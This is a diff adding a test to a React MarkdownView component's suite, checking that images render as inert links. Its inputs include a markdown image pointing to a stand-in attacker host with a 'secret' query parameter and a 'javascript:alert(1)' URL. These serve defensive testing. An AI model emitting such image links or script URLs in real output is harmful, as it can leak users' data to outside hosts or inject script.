@@ -67,6 +67,18 @@ describe('MarkdownView', () => {
     expect(image).toHaveAttribute('draggable', 'false');
   });
 
+  it.each([
+    ['![chart](https://evil.example/leak?d=secret)', 'chart', 'https://evil.example/leak?d=secret'],
+    ['![](https://example.com/shot.png)', 'https://example.com/shot.png', 'https://example.com/shot.png'],
+    ['![x](javascript:alert(1))', 'x', null],
+  ])('with imagesAsLinks, %s becomes a link and loads nothing', (source, text, href) => {
+    const { container } = render(<MarkdownView source={source} imagesAsLinks />);
+    expect(container.querySelector('img')).toBeNull();
+    const shown = screen.getByText(text);
+    if (href) expect(shown.closest('a')).toHaveAttribute('href', href);
+    else expect(shown.closest('a')).toBeNull();
+  });
+
   it('shows a pipe table as plain paragraphs', () => {
     const body = renderMarkdown('| a | b |\n|---|---|\n| 1 | 2 |');
     expect(body.querySelector('table')).toBeNull();
